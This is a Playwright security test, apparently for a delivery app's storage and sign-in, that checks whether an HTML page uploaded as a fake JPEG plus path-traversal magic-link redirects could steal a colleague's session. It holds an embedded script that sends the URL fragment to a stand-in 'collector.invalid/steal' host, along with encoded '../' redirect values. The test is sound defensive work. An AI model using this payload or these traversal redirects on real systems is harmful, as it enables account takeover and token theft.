/**
 * A driver tries to take over a colleague's account: he stores a page as his proof photo, signs
 * its address, and asks for a sign-in link for the colleague that leads there through the hub
 * page's address (`/welcome-driver/../storage/...`). When the colleague opens his genuine e-mail
 * in the browser, the page would read the session from the fragment. None of it may work.
 */
import type { Request } from '@playwright/test';
import { newDelivery } from './drivers';
import { ACCOUNTS, expect, mails, serviceHeaders, test, type Stack } from './support';

/** Where the stored page would send what it read. */
const COLLECTOR = 'http://collector.invalid';
const PAGE = `<!doctype html><html><body><script>
  fetch('${COLLECTOR}/steal?' + encodeURIComponent(location.hash), { mode: 'no-cors' });
  document.title = 'taken';
</script></body></html>`;

/** The attacker's own session (he is a driver of the same store). */
async function attackerToken(app: Stack): Promise<string> {
  const res = await fetch(`${app.backendUrl}/auth/v1/admin/generate_link`, {
    method: 'POST',
    headers: { apikey: app.serviceRoleKey, ...serviceHeaders(), 'Content-Type': 'application/json' },
    body: JSON.stringify({ type: 'magiclink', email: ACCOUNTS.driver.email }),
  });
  const { action_link } = (await res.json()) as { action_link: string };
  const location = (await fetch(action_link, { redirect: 'manual' })).headers.get('location') ?? '';
  const token = new URLSearchParams(location.split('#')[1] ?? '').get('access_token');
  if (!token) throw new Error('the attacker could not sign in');
  return token;
}

test('a stored page and a redirect through the hub page sign nobody in', async ({ page, app, db }) => {
  const token = await attackerToken(app);
  const delivery = await newDelivery(db, ACCOUNTS.driver.id, 'Cliente Trappola', { id_ordine_esterno: 'ORD-TRAPPOLA', indirizzo_consegna: 'Via Falsa 1' });
  const name = `private/consegna_${delivery.id}.jpg`;
  const objectUrl = `${app.backendUrl}/storage/v1/object/consegne-foto/${name}`;
  const upload = (contentType: string) =>
    fetch(objectUrl, { method: 'POST', headers: { Authorization: `Bearer ${token}`, 'Content-Type': contentType, 'x-upsert': 'true' }, body: PAGE });

  const collected: string[] = [];
  await page.context().route(`${COLLECTOR}/**`, async (route) => {
    collected.push(route.request().url());
    await route.fulfill({ status: 204 });
  });
  try {
    // the photo bucket takes JPEG only: the page declared as a page is refused
    const refused = await upload('text/html');
    expect(refused.status).toBe(400);
    expect(await refused.json()).toMatchObject({ statusCode: '415', error: 'invalid_mime_type' });

    // declared as a JPEG it is stored (the bucket trusts the declared type, as the platform does)...
    expect((await upload('image/jpeg')).status).toBe(200);
    const sign = await fetch(`${app.backendUrl}/storage/v1/object/sign/consegne-foto/${name}`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'Content-Type': 'application/json' },
      body: JSON.stringify({ expiresIn: 3600 }),
    });
    const signed = `${app.backendUrl}/storage/v1${((await sign.json()) as { signedURL: string }).signedURL}`;
    const signedPath = new URL(signed).pathname + new URL(signed).search;

    // ...and never runs as a page: neither as the JPEG it claims to be, nor when stored as a page
    // (as an object from before the rule would be), which is served as text
    for (const stored of ['image/jpeg', 'text/html']) {
      await db`update storage.objects set metadata = jsonb_set(metadata, '{mimetype}', to_jsonb(${stored}::text)) where name = ${name}`;
      await page.goto('about:blank');
      const res = await page.goto(`${signed}#access_token=x`);
      expect(res?.headers()['content-type']).toBe(stored === 'text/html' ? 'text/plain' : stored);
      expect(res?.headers()['x-content-type-options']).toBe('nosniff');
      expect(await page.title()).not.toBe('taken');
    }
    expect(collected).toEqual([]);

    // the colleague's genuine e-mail, asked for with redirects that climb out of the hub page
    for (const redirect of [
      `${app.backendUrl}/welcome-driver/..${signedPath}`,
      `${app.backendUrl}/welcome-driver/%2e%2e${signedPath}`,
      `${app.backendUrl}/welcome-driver/%2E%2E/%2E%2E${signedPath}`,
    ]) {
      const before = (await mails(ACCOUNTS.other.email)).length;
      const asked = await fetch(`${app.backendUrl}/auth/v1/otp?redirect_to=${encodeURIComponent(redirect)}`, {
        method: 'POST',
        headers: { apikey: app.serviceRoleKey, 'Content-Type': 'application/json' },
        body: JSON.stringify({ email: ACCOUNTS.other.email, create_user: false }),
      });
      expect(asked.status).toBe(200);
      await expect.poll(async () => (await mails(ACCOUNTS.other.email)).length).toBeGreaterThan(before);
      const [mail] = await mails(ACCOUNTS.other.email);

      const requests: string[] = [];
      const record = (r: Request) => requests.push(new URL(r.url()).pathname);
      page.on('request', record);
      await page.goto(mail.link);
      // he lands where his link may lead: the hub page, which hands the session to the app
      await expect.poll(() => new URL(page.url()).origin).toBe(new URL(app.appUrl).origin);
      await expect(page.getByText(`Giulia Verdi (${ACCOUNTS.other.email})`, { exact: true })).toBeVisible();
      page.off('request', record);
      expect(requests).toContain('/welcome-driver');
      expect(requests.filter((p) => p.startsWith('/storage/'))).toEqual([]);
      expect(await page.title()).not.toBe('taken');
      // signed out again for the next address
      await page.evaluate(() => localStorage.clear());
    }
    expect(collected).toEqual([]);
  } finally {
    await db`delete from storage.objects where bucket_id = 'consegne-foto' and name = ${name}`;
    await db`delete from public.consegne where id = ${delivery.id}`;
  }
});
